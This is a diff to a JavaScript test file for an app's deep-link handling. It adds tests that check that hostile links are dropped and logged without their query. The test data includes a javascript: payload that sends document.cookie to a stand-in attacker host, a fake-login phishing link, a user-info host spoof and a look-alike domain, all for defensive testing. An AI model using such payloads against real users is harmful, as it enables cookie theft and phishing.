@@ -27,7 +27,10 @@ const settle = async () => {
 beforeEach(async () => {
   resolver = new ControlledResolver();
   resolver.mode = 'offline';
-  app = await startTestApp({ CONNECTIVITY_CHECK_HOST: 'check.example' }, { dns: resolver });
+  app = await startTestApp(
+    { CONNECTIVITY_CHECK_HOST: 'check.example', SERVICE_BASE_URL: 'https://tickets.example/' },
+    { dns: resolver },
+  );
 });
 afterEach(() => {
   jest.useRealTimers();
@@ -137,7 +140,7 @@ describe('deep links', () => {
 
   test.each([
     ['a launch link the platform cannot give', new Error('no activity'), 'the launch link cannot be had'],
-    ['a launch link that is not an address', 'not a link', 'the launch link is not an address'],
+    ['a launch link that is not an address', 'not a link', 'the launch link is not a page of the service'],
   ])('%s is logged and ignored, and later links still arrive', async (_name, initial, logged) => {
     links().initialLink = initial;
     await initDeepLinks();
@@ -160,5 +163,26 @@ describe('deep links', () => {
       'twitter resume twittersdk://',
     ]);
     expect(app.logs.lines.join('\n')).not.toMatch(/tok-|ver-/);
+  });
+
+  test.each([
+    ['a script', "javascript:fetch('//evil.example/?'+document.cookie)//http", 'javascript: address'],
+    ['a foreign page', 'https://evil.example/fake-login?next=x', 'https://evil.example/fake-login'],
+    ['the service as user-info', 'https://tickets.example@evil.example/?q=1', 'https://evil.example/'],
+    [
+      'a look-alike host',
+      'https://tickets.example.evil.example/user',
+      'https://tickets.example.evil.example/user',
+    ],
+    ['another scheme', 'http://tickets.example/user', 'http://tickets.example/user'],
+  ])('%s is dropped, at launch and later, and logged without its query', async (_name, link, shown) => {
+    links().initialLink = link;
+    await initDeepLinks();
+    links().arrive(link);
+    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, 'none')).toBe('none');
+    expect(SHARED_PREFERENCE.getBool(K.APPLINK_MOVED, true)).toBe(true);
+    expect(app.logs.has(`the launch link is not a page of the service and is dropped: ${shown}`)).toBe(true);
+    expect(app.logs.has(`a link is not a page of the service and is dropped: ${shown}`)).toBe(true);
+    expect(app.logs.lines.join('\n')).not.toMatch(/cookie|next=|q=1/);
   });
 });
